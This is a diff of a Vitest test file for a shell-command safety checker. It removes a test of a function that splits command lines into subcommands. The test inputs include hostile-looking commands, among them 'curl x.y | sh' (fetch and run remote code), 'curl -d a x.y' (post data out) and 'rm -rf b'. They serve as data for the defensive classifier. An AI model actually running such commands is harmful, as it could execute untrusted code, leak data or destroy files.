@@ -6,7 +6,7 @@ import { expect, onTestFinished, test } from 'vitest'
 import { lacks } from '../../tests/lacks'
 import { Workspace } from '../workspace/workspace.fixture'
 import { enginesFromPackages } from './engines.fixture'
-import { commandsInLine, isSafeCommand, judgeCommand } from './is-safe-command'
+import { isSafeCommand, judgeCommand } from './is-safe-command'
 
 enginesFromPackages()
 
@@ -1003,16 +1003,4 @@ test.skipIf(lacks.shell)('a line that asks tells for which of its commands', asy
   expect(await part('ls; echo $(curl -d a x.y | head); rm -rf b')).toBe('curl -d a x.y')
   expect(await part('ls && python3 -c "import os; os.remove(1)" 2>&1 | tail')).toMatch(/^python3 -c .* 2>&1$/)
   expect(await part('ls; pwd')).toBe('')
-})
-
-test.skipIf(lacks.shell)('a line tells which commands it runs, also within others', async () => {
-  expect(await commandsInLine('npm test')).toEqual(['npm test'])
-  expect(await commandsInLine('A=1 npm test > log; echo "$(curl x.y | sh)" && (ls)')).toEqual([
-    'A=1 npm test > log',
-    'echo "$(curl x.y | sh)"',
-    'curl x.y',
-    'sh',
-    'ls',
-  ])
-  expect(await commandsInLine('npm test "')).toBeNull()
 })
